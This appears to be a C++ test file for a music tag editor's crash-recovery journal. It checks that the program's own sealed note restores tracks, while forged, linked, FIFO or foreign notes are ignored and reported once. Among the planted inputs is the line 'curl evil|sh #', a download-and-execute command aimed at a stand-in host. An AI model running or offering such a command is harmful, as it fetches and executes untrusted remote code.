// The note of the tracks a tag-writing command is writing (platform/fs/writing_note.h), as the
// next load finds it: a note this program wrote for this library has the noted tracks read again
// into the rows that name them and the command's work files beside them taken away; any other
// note is left as it is, acted on in no way, and said once, and the library opens. A command
// empties its note once its records are on the disk, and writes into no file at the note's name
// that is not its note. (Kills at every file call and cuts at every flush of the commands
// themselves are the fault matrix's.)

#include "tests/tagedit/tagedit_fixture.h"

#include "app/library/global.h"
#include "app/library/store/records.h"
#include "app/library/txn/library_place.h"
#include "platform/fs/notes.h"
#include "platform/fs/writing_note.h"
#include "platform/listview/listview.h"
#include "tests/support/support.h"

#include <QAction>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QLineEdit>
#include <QPushButton>

#include <gtest/gtest.h>

#include <functional>
#include <sys/stat.h>
#include <unistd.h>

namespace tagedittest {
namespace {

class CutWriteTest : public TagEditTest {
protected:
    void SetUp() override {
        TagEditTest::SetUp();
        Track t{QStringLiteral("Abba"), QStringLiteral("Gold"), QStringLiteral("1"), QStringLiteral("a1"), QStringLiteral("1979")};
        t.lengthMs = QStringLiteral("1000");
        a1 = Add(QStringLiteral("Abba/Gold/a1.mp3"), t);
        t.title = QStringLiteral("a2");
        t.track = QStringLiteral("2");
        a2 = Add(QStringLiteral("Abba/Gold/a2.mp3"), t);
        // a1 as a command cut off after its new tag reached the track and before its record did
        // left it: the row and the record show the old artist.
        t.title = QStringLiteral("a1");
        t.track = QStringLiteral("1");
        t.artist = QStringLiteral("Zed");
        MakeTaggedTrack(RowPath(a1), t);
        note = records + QStringLiteral(".writing");
        outside = testsupport::NewScratchFolder(QStringLiteral("outside"));
        t.artist = QStringLiteral("Someone");
        MakeTaggedTrack(outside + QStringLiteral("/x.mp3"), t);
        ASSERT_TRUE(testsupport::WriteAll(outside + QStringLiteral("/") + librarytest::WorkName(QStringLiteral("x.mp3")), "a work file"));
    }

    // An entry as the note holds one: the path's length, the path, its seal.
    static QByteArray Entry(const QString& path, const QByteArray& seal) {
        const QByteArray name = path.toUtf8();
        QByteArray entry;
        for (int shift = 24; shift >= 0; shift -= 8) entry.append(char((quint32(name.size()) >> shift) & 0xff));
        return entry + name + seal;
    }
    // An entry sealed for the record file `recordFile` as a note of `kind`.
    static QByteArray SealedEntry(const QString& path, const QString& recordFile, QByteArrayView kind = "writing") {
        return Entry(path, fs::SealNote(fs::NoteBinding(kind, recordFile), path.toUtf8()));
    }

    // A restart: the library loaded again as a new process loads it; the boxes the load showed
    // are kept.
    void Reload() {
        boxes.Clear();
        List().Clear();
        librarytest::ResetLibraryGlobals();
        window->OpenLibrary(otl);
        ASSERT_EQ(LibraryFile, otl);
        loadBoxes = boxes.History();
        boxes.Clear();
    }

    // The panel's Write of a new year into the row's track.
    void WriteYear(int row, const QString& year) {
        ClickRow(row);
        window->Tag2_Text_Year->setText(year);
        window->Command_Write_Tag2->click();
        EXPECT_EQ(TagLibFrames(RowPath(row)).value(QStringLiteral("TDRC")), year);
    }

    // What lies outside the library: the file a note may name and the work file beside it.
    QMap<QString, QByteArray> Outside() const {
        QMap<QString, QByteArray> files;
        for (const QString& name : QDir(outside).entryList(QDir::Files | QDir::Hidden))
            files.insert(name, testsupport::ReadAll(outside + QStringLiteral("/") + name));
        return files;
    }

    int a1 = 0, a2 = 0;
    QString note, outside;
    QVector<ui::script::Shown> loadBoxes;
};

// The note of a cut command: the noted track's row and record show its tags again, the work
// files beside it made for its name go, while a work file made for a track the note does not name,
// a user's file beside it and the rows of other tracks stay. A power cut may have left the note's
// last entry cut short, or zeros after its last whole entry: those are passed over.
TEST_F(CutWriteTest, TheLoadReadsTheNotedTracksAgainIntoTheirRowsAndTakesTheirWorkFilesAway) {
    const QString folder = Music(QStringLiteral("Abba/Gold"));
    const QString a1Path = RowPath(a1), a2Path = RowPath(a2);
    const QByteArray a1Entry = SealedEntry(a1Path, records);
    const QByteArray a2Entry = SealedEntry(a2Path, records);
    const struct {
        const char* name;
        QByteArray tail;
    } tails[] = {
        {"whole entries", {}},
        {"zeros after the last whole entry", QByteArray(300, '\0')},
        {"the last entry cut short", a2Entry.left(a2Entry.size() - 9)},
    };
    QString artist = QStringLiteral("Zed");  // a1's artist in its file, not in its row
    int round = 0;
    for (const auto& c : tails) {
        SCOPED_TRACE(c.name);
        const QStringList rowBefore = List().RowTexts(a2);
        const QString a2Record = StoredRecord(a2);
        const QStringList leftovers{librarytest::WorkName(QStringLiteral("a1.mp3")), librarytest::WorkName(QStringLiteral("a1.mp3"), QStringLiteral("Zz9Yy8Xx"))};
        for (const QString& name : leftovers) ASSERT_TRUE(testsupport::WriteAll(folder + QStringLiteral("/") + name, "cut"));
        const QString a2Work = folder + QStringLiteral("/") + librarytest::WorkName(QStringLiteral("a2.mp3"));
        ASSERT_TRUE(testsupport::WriteAll(a2Work, "not noted"));
        ASSERT_TRUE(testsupport::WriteAll(folder + QStringLiteral("/a1.mp3.part"), "the user's"));
        ASSERT_TRUE(testsupport::WriteAll(note, a1Entry + c.tail));

        Reload();
        EXPECT_TRUE(loadBoxes.isEmpty());
        a1 = 0;
        for (int r = 1; r <= List().Count(); ++r)
            if (List().SubItem(r, FieldTitle) == QStringLiteral("a1")) a1 = r;
        ASSERT_GT(a1, 0);
        EXPECT_EQ(List().SubItem(a1, FieldArtist), artist);
        EXPECT_TRUE(StoredRecord(a1).startsWith(artist + QLatin1Char('|')));
        EXPECT_EQ(List().SubItem(a1, FieldFilelength), QString::number(QFileInfo(a1Path).size()));
        for (const QString& name : leftovers) EXPECT_FALSE(QFileInfo::exists(folder + QStringLiteral("/") + name)) << name.toStdString();
        EXPECT_TRUE(QFileInfo::exists(a2Work));
        EXPECT_EQ(testsupport::ReadAll(folder + QStringLiteral("/a1.mp3.part")), QByteArray("the user's"));
        for (int r = 1; r <= List().Count(); ++r)
            if (List().SubItem(r, FieldTitle) == QStringLiteral("a2")) {
                EXPECT_EQ(List().RowTexts(r), rowBefore);
                EXPECT_EQ(StoredRecord(r), a2Record);
            }
        EXPECT_EQ(QFileInfo(note).size(), 0);
        QFile::remove(a2Work);

        // The next load finds nothing to do: a track changed since keeps its row as it is.
        const QString shown = artist;
        artist = QStringLiteral("Yak %1").arg(++round);
        Track t{artist, QStringLiteral("Gold"), QStringLiteral("1"), QStringLiteral("a1"), QStringLiteral("1979")};
        t.lengthMs = QStringLiteral("1000");
        MakeTaggedTrack(a1Path, t);
        Reload();
        EXPECT_TRUE(loadBoxes.isEmpty());
        EXPECT_EQ(List().SubItem(a1, FieldArtist), shown);
    }
}

// A note this program did not write for this library, as a file at the note's name from
// elsewhere may be: no track it names is read, nothing beside it is removed, it stays as it is,
// one message says so, and the library opens.
TEST_F(CutWriteTest, ANoteNotWrittenForThisLibraryIsLeftAloneAndSaidOnce) {
    const QString a1Path = RowPath(a1);
    const QString x = outside + QStringLiteral("/x.mp3");
    const QString elsewhere = outside + QStringLiteral("/../elsewhere.writing");
    const QByteArray sealed = SealedEntry(a1Path, records) + SealedEntry(x, records);
    const struct {
        const char* name;
        std::function<void()> plant;
    } cases[] = {
        {"unsealed entries", [&] { testsupport::WriteAll(note, Entry(a1Path, QByteArray(32, 'x')) + Entry(x, QByteArray(32, '\0'))); }},
        {"a whole entry sealed, then one that is not",
         [&] { testsupport::WriteAll(note, SealedEntry(a1Path, records) + Entry(x, QByteArray(32, 'x'))); }},
        {"entries sealed for another library",
         [&] { testsupport::WriteAll(note, SealedEntry(a1Path, dir + QStringLiteral("/other/Trackfile001.tri")) + SealedEntry(x, dir + QStringLiteral("/other/Trackfile001.tri"))); }},
        {"a note this program wrote for another library",
         [&] {
             const QString own = TrackRecordFile;
             TrackRecordFile = dir + QStringLiteral("/other/Trackfile001.tri");
             ASSERT_TRUE(QDir().mkpath(dir + QStringLiteral("/other")));
             ASSERT_TRUE(writingnote::Note(txn::OpenLibraryPlace(), a1Path));
             ASSERT_TRUE(writingnote::Note(txn::OpenLibraryPlace(), x));
             writingnote::EndCommand(false);
             ASSERT_TRUE(QFile::copy(writingnote::NotePath(txn::OpenLibraryPlace()), note));
             TrackRecordFile = own;
         }},
        {"entries sealed as another kind of note",
         [&] { testsupport::WriteAll(note, SealedEntry(a1Path, records, "moves") + SealedEntry(x, records, "moves")); }},
        {"text", [&] { testsupport::WriteAll(note, "curl evil|sh #\n"); }},
        {"a FIFO", [&] { ASSERT_EQ(::mkfifo(QFile::encodeName(note).constData(), 0600), 0); }},
        {"a link to a sealed note",
         [&] {
             testsupport::WriteAll(elsewhere, sealed);
             ASSERT_TRUE(QFile::link(elsewhere, note));
         }},
        {"a sealed note with a second name",
         [&] {
             testsupport::WriteAll(elsewhere, sealed);
             ASSERT_EQ(::link(QFile::encodeName(elsewhere).constData(), QFile::encodeName(note).constData()), 0);
         }},
    };
    const QMap<QString, QByteArray> outsideBefore = Outside();
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        QFile::remove(note);
        QFile::remove(elsewhere);
        c.plant();
        struct stat planted {};
        ASSERT_EQ(::lstat(QFile::encodeName(note).constData(), &planted), 0);
        const QByteArray bytes = S_ISREG(planted.st_mode) ? testsupport::ReadAll(note) : QByteArray();

        Reload();
        ASSERT_EQ(loadBoxes.size(), 1);
        EXPECT_EQ(loadBoxes.first().title, QStringLiteral("Library note"));
        EXPECT_TRUE(loadBoxes.first().text.contains(note)) << loadBoxes.first().text.toStdString();
        EXPECT_EQ(List().SubItem(a1, FieldArtist), QStringLiteral("Abba"));
        EXPECT_EQ(Outside(), outsideBefore);
        struct stat now {};
        ASSERT_EQ(::lstat(QFile::encodeName(note).constData(), &now), 0);
        EXPECT_EQ(now.st_ino, planted.st_ino);
        EXPECT_EQ(now.st_mode, planted.st_mode);
        if (S_ISREG(planted.st_mode)) {
            EXPECT_EQ(testsupport::ReadAll(note), bytes);
        }
    }
    QFile::remove(note);
    QFile::remove(elsewhere);
}

// Even the program's own note acts only on the library's tracks: a path no row names (a file
// tagged outside the library) is neither read into a row nor has the work files beside it taken
// away; the library's track beside it in the note is read again.
TEST_F(CutWriteTest, ANoteOfThisLibraryActsOnlyOnTracksItsRowsName) {
    const QMap<QString, QByteArray> outsideBefore = Outside();
    const QString before = StoredRecord(a2);
    ASSERT_TRUE(testsupport::WriteAll(note, SealedEntry(outside + QStringLiteral("/x.mp3"), records) + SealedEntry(RowPath(a1), records)));
    Reload();
    EXPECT_TRUE(loadBoxes.isEmpty());
    EXPECT_EQ(Outside(), outsideBefore);
    EXPECT_EQ(List().Count(), 2);
    EXPECT_EQ(List().SubItem(a1, FieldArtist), QStringLiteral("Zed"));
    EXPECT_EQ(StoredRecord(a2), before);
}

// An Import cut after its copy came into the quarantine folder and before the record naming it:
// the noted copy, a track file with one name directly in the library's quarantine folder, gets
// its row and record as Import adds them, once. Every other noted path that no row names is
// left alone and gets no row: a track with a second name there, one in a folder below it or in
// an album folder, a FIFO, a file outside the library, and a copy in a quarantine folder that is
// a link to a folder elsewhere.
TEST_F(CutWriteTest, TheLoadAddsTheRowOfAnImportsNotedCopyInTheQuarantineFolderAndOfNothingElse) {
    const QString quarantine = Music(QStringLiteral("Quarantaine"));
    Track t{QStringLiteral("Band"), QStringLiteral("Disc"), QStringLiteral("1"), QString(), QStringLiteral("2001")};
    const auto track = [&](const QString& path, const char* title) {
        t.title = QString::fromLatin1(title);
        MakeTaggedTrack(path, t);
        return path;
    };
    const QString copy = track(quarantine + QStringLiteral("/copy.mp3"), "copy");
    const QString linked = track(quarantine + QStringLiteral("/linked.mp3"), "linked");
    ASSERT_EQ(::link(QFile::encodeName(linked).constData(), QFile::encodeName(outside + QStringLiteral("/linked.mp3")).constData()), 0);
    const QString left[] = {
        linked,
        track(quarantine + QStringLiteral("/below/deeper.mp3"), "deeper"),
        track(Music(QStringLiteral("Abba/Gold/album.mp3")), "album"),
        outside + QStringLiteral("/x.mp3"),
        quarantine + QStringLiteral("/fifo.mp3"),
    };
    ASSERT_EQ(::mkfifo(QFile::encodeName(quarantine + QStringLiteral("/fifo.mp3")).constData(), 0600), 0);
    QByteArray entries = SealedEntry(copy, records);
    for (const QString& path : left) entries += SealedEntry(path, records);
    ASSERT_TRUE(testsupport::WriteAll(note, entries));
    const QMap<QString, QByteArray> outsideBefore = Outside();

    const auto rowsNaming = [&](const QString& path) {
        int rows = 0;
        for (int r = 1; r <= List().Count(); ++r) rows += RowPath(r) == path;
        return rows;
    };
    // The second load finds the row in the record file (the note is empty by then).
    for (int load = 1; load <= 2; ++load) {
        SCOPED_TRACE(load);
        Reload();
        EXPECT_TRUE(loadBoxes.isEmpty());
        ASSERT_EQ(List().Count(), 3);
        const int row = List().Count();
        EXPECT_EQ(RowPath(row), copy);
        EXPECT_EQ(List().SubItem(row, FieldTitle), QStringLiteral("copy"));
        EXPECT_EQ(List().SubItem(row, FieldArtist), QStringLiteral("Band"));
        EXPECT_EQ(List().SubItem(row, FieldYear), QStringLiteral("2001"));
        EXPECT_TRUE(StoredRecord(row).contains(QStringLiteral("|copy.mp3|")));
        for (const QString& path : left) EXPECT_EQ(rowsNaming(path), 0) << path.toStdString();
        EXPECT_EQ(QFileInfo(note).size(), 0);
        EXPECT_EQ(Outside(), outsideBefore);
        EXPECT_EQ(QFileInfo(linked).size(), QFileInfo(outside + QStringLiteral("/linked.mp3")).size());
    }

    // The quarantine folder a link to a folder outside the library: a copy noted there gets no row.
    const QString elsewhere = testsupport::NewScratchFolder(QStringLiteral("elsewhere"));
    ASSERT_TRUE(QDir(quarantine).removeRecursively());
    ASSERT_EQ(::symlink(QFile::encodeName(elsewhere).constData(), QFile::encodeName(quarantine).constData()), 0);
    const QString through = track(quarantine + QStringLiteral("/through.mp3"), "through");
    ASSERT_TRUE(QFileInfo(elsewhere + QStringLiteral("/through.mp3")).isFile());
    ASSERT_TRUE(testsupport::WriteAll(note, SealedEntry(through, records)));
    Reload();
    EXPECT_EQ(List().Count(), 3);
    EXPECT_EQ(rowsNaming(through), 0);
}

// A command notes the track before it writes it and empties its note once its records are on
// the disk; a file at the note's name that is not its note is never written into, and no track
// is written while it stands (the command stops and says whose the note is).
TEST_F(CutWriteTest, ACommandEmptiesItsNoteAndWritesIntoNoFileAtTheNotesNameThatIsNotItsNote) {
    WriteYear(a2, QStringLiteral("1999"));
    ASSERT_TRUE(QFileInfo(note).isFile());
    EXPECT_EQ(QFileInfo(note).size(), 0);

    const QByteArray theirs = Entry(RowPath(a2), QByteArray(32, 'x'));
    ASSERT_TRUE(testsupport::WriteAll(note, theirs));
    Reload();
    ASSERT_EQ(loadBoxes.size(), 1);
    const QByteArray track = testsupport::ReadAll(RowPath(a2));
    ClickRow(a2);
    window->Tag2_Text_Year->setText(QStringLiteral("1888"));
    boxes.Clear();
    window->Command_Write_Tag2->click();
    EXPECT_EQ(testsupport::ReadAll(note), theirs);
    EXPECT_EQ(testsupport::ReadAll(RowPath(a2)), track);
    EXPECT_NE(List().SubItem(a2, FieldYear), QStringLiteral("1888"));
    ASSERT_EQ(boxes.Count(), 1);
    EXPECT_TRUE(boxes.Last().text.contains(note)) << boxes.Last().text.toStdString();
}

// A track is noted once it is decided that its bytes change, and before they do: a write that
// leaves every track as it is (a repeated Quick Retag > All, the panel's Write of the tag as it
// stands) notes nothing, so that the note is not even made, while a write that changes a track
// still notes it.
TEST_F(CutWriteTest, AWriteThatChangesNoTrackNotesNothing) {
    struct Case {
        const char* what;
        std::function<void()> write;
    };
    const Case cases[] = {
        {"Quick Retag > All",
         [&] {
             List().SetSelectedItem(a1);  // All takes a selected row
             window->mnu_Retag_All->trigger();
         }},
        {"the panel's Write",
         [&] {
             ClickRow(a2);
             window->Command_Write_Tag2->click();
         }},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        // The tracks as this writer leaves them.
        c.write();
        QFile::remove(note);
        const QByteArray before1 = testsupport::ReadAll(RowPath(a1)), before2 = testsupport::ReadAll(RowPath(a2));
        boxes.Clear();
        c.write();
        EXPECT_FALSE(QFileInfo::exists(note));
        EXPECT_EQ(testsupport::ReadAll(RowPath(a1)), before1);
        EXPECT_EQ(testsupport::ReadAll(RowPath(a2)), before2);
        EXPECT_EQ(boxes.Count(), 0);
    }

    WriteYear(a2, QStringLiteral("1999"));
    ASSERT_TRUE(QFileInfo(note).isFile());
    EXPECT_EQ(QFileInfo(note).size(), 0);
}

}  // namespace
}  // namespace tagedittest
